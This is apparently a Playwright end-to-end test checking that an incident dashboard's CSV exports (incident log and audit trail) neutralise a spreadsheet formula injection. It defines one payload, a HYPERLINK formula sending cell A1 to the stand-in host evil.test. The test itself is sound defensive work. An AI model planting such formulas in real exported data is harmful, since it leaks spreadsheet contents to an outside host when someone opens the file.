/*
 * Creates an incident with an awkward description, then follows it through both downloads. The
 * incident log is read first, and the row found there supplies the ID that the audit entry must
 * point to, so the two halves can't be reordered. Each file is checked twice: as raw text for
 * quoting and line endings, and as parsed rows for the values. The parser removes the quoting, so
 * the rows alone could not show it.
 */
import { readFileSync } from 'node:fs';
import Papa from 'papaparse';
import { expectAccessible } from './axe.ts';
import { failOnPageErrors } from './dashboardParts.ts';
import { type Download, expect, type Locator, type Page, test } from './fixtures.ts';
import { demoAccount, signIn } from './signIn.ts';

// The administrator's two exports, downloaded through the browser and read back with a CSV parser:
// the incident log of the master list and the compliance audit trail. A description typed to look
// like a spreadsheet formula comes out neutralised.

failOnPageErrors();

/**
 * One value tries three things at once: the leading equals sign calls for neutralising, the comma
 * for quoting, and the inner quotes for doubling.
 */
const FORMULA = '=HYPERLINK("http://evil.test/?leak="&A1,"Open report")';
/**
 * The order matters beyond the header check, since the rows below are read by position: 4 is the
 * description and 5 the affected user.
 */
const INCIDENT_HEADER = [
  'Incident ID',
  'Type',
  'Severity',
  'Status',
  'Description',
  'Affected User',
  'Department',
  'Created At',
];
const AUDIT_HEADER = [
  'Timestamp',
  'ID',
  'Category',
  'Action',
  'Actor ID',
  'Actor Name',
  'Details',
  'Target ID',
];

const masterList = (page: Page) => page.getByRole('region', { name: 'Incident Master List' });

/**
 * Works in both layouts: when the sidebar entry is hidden, the menu is opened first. The final
 * click is limited to the visible navigation, because a hidden one with the same name may be on
 * the page too.
 */
async function navigate(page: Page, tab: 'Overview' | 'Incidents') {
  const entry = (nav: Locator) => nav.getByRole('button', { name: tab, exact: true });
  const sidebar = entry(page.getByRole('navigation', { name: 'Main' })).first();
  if (!(await sidebar.isVisible())) await page.getByRole('button', { name: 'Open menu' }).click();
  await entry(page.getByRole('navigation', { name: 'Main' }).locator('visible=true')).click();
}

/** Presses the button and returns the downloaded file's name and its text, exactly as saved. */
async function download(page: Page, button: Locator): Promise<{ name: string; text: string }> {
  // The wait is set up before the click and awaited after it; a quick download could otherwise be
  // over before anyone listened.
  const started = page.waitForEvent('download');
  await button.click();
  const file: Download = await started;
  const path = await file.path();
  // The suggested name is what a person would see, while the path points to the browser's
  // temporary copy.
  return { name: file.suggestedFilename(), text: readFileSync(path, 'utf8') };
}

/**
 * Fixes the line break instead of letting the parser guess it, and fails on any parsing error. The
 * header comes back as the first row and every value as a string.
 */
function parse(text: string): string[][] {
  const result = Papa.parse<string[]>(text, { newline: '\n' });
  expect(result.errors).toEqual([]);
  return result.data;
}

/** Today's date by the real clock, in UTC, as the file names carry it. */
const today = () => new Date().toISOString().slice(0, 10);

test('the incident log and the audit trail download as CSV files that a parser reads back', async ({
  page,
}) => {
  await signIn(page, demoAccount('admin'), 'Avery Collins');

  // A description typed to run as a formula when the file is opened in a spreadsheet.
  await navigate(page, 'Incidents');
  await page.getByRole('button', { name: 'Log Incident' }).click();
  const create = page.getByRole('dialog', { name: 'Create New Incident' });
  const employee = create.getByLabel(/^Affected Employee/);
  // The option is found by the person's name, since its value isn't known in advance.
  const elliot = await employee.locator('option', { hasText: 'Elliot Shaw' }).first().getAttribute('value');
  await employee.selectOption(elliot ?? '');
  await create.getByLabel(/^Severity/).selectOption('HIGH');
  await create.getByLabel(/^Description/).fill(FORMULA);
  await create.getByRole('button', { name: 'Create Incident' }).click();
  await expect(create).toBeHidden({ timeout: 10_000 });

  await navigate(page, 'Overview');
  // Waits for the person's row to appear in the master list before the list is exported.
  await expect(
    masterList(page)
      .getByRole('row', { name: /Elliot Shaw/ })
      .first(),
  ).toBeVisible();
  await expectAccessible(page, { include: 'main' });
  await page.screenshot({ path: test.info().outputPath('admin-dashboard.png'), fullPage: true });

  const incidents = await download(page, masterList(page).getByRole('button', { name: 'Export' }));
  expect(incidents.name).toBe(`Incident_Log_${today()}.csv`);
  // Reading as UTF-8 keeps a byte order mark as the first character, so this check would see one.
  expect(incidents.text.charCodeAt(0)).not.toBe(0xfeff);
  expect(incidents.text.endsWith('\n')).toBe(false);
  expect(incidents.text).not.toContain('\r');
  const incidentRows = parse(incidents.text);
  expect(incidentRows[0]).toEqual(INCIDENT_HEADER);
  const created = incidentRows.find((row) => row[5] === 'Elliot Shaw' && row[4]?.includes('HYPERLINK'));
  // A leading apostrophe makes a spreadsheet treat the cell as text; the rest of the description
  // must be unchanged.
  expect(created?.[4]).toBe(`'${FORMULA}`);
  expect(created?.[2]).toBe('HIGH');
  expect(created?.[3]).toBe('OPEN');
  expect(Date.parse(created?.[7] ?? '')).not.toBeNaN();
  // Every description is enclosed in quotes, with inner quotes doubled.
  const createdLine = incidents.text.split('\n').find((line) => line.startsWith(`${created?.[0]},`));
  // Looks at the unparsed line, where the description opens with a quote, then the apostrophe, and
  // each inner quote appears twice.
  expect(createdLine).toContain(`,"'${FORMULA.replaceAll('"', '""')}",`);
  // Splitting on commas is enough to find where the description starts, provided the four fields
  // before it contain none. A comma inside the description only cuts it later, so its piece still
  // begins with the quote.
  for (const line of incidents.text.split('\n').slice(1))
    expect(line.split(',')[4]?.startsWith('"')).toBe(true);

  // The audit trail, narrowed to incidents, then exported as shown.
  await masterList(page).getByRole('button', { name: 'Audit Logs' }).click();
  const audit = page.getByRole('dialog', { name: 'Compliance Audit Trail' });
  await expect(audit.getByText('Immutable log of critical system events')).toBeVisible();
  await expectAccessible(page, { include: '[role="dialog"]' });
  await page.screenshot({ path: test.info().outputPath('audit-trail.png') });
  await audit.getByRole('button', { name: 'INCIDENT' }).click();
  // Typed in lower case although the description has capitals, so the search must ignore case.
  await audit.getByPlaceholder('Search logs...').fill('hyperlink');
  await expect(audit.getByRole('row', { name: /INCIDENT_CREATED/ })).toHaveCount(1);

  const trail = await download(page, audit.getByRole('button', { name: 'Export' }));
  expect(trail.name).toBe(`Audit_Log_Export_${today()}.csv`);
  const auditRows = parse(trail.text);
  expect(auditRows[0]).toEqual(AUDIT_HEADER);
  // The header and the single entry left by the filters, which shows that the export follows what
  // is on screen.
  expect(auditRows).toHaveLength(2);
  const [, entry] = auditRows;
  expect(entry?.[2]).toBe('INCIDENT');
  expect(entry?.[3]).toBe('INCIDENT_CREATED');
  expect(entry?.[5]).toBe('Avery Collins');
  // Here the formula sits in the middle of a sentence, so the cell doesn't begin with an equals
  // sign and no apostrophe is expected.
  expect(entry?.[6]).toContain(FORMULA);
  // Ties the two files together: the audit entry's target is the ID in the incident log.
  expect(entry?.[7]).toBe(created?.[0]);
  expect(trail.text.split('\n')[1]).toMatch(/,"Created HIGH incident for Elliot Shaw: =HYPERLINK\(""http/);
});
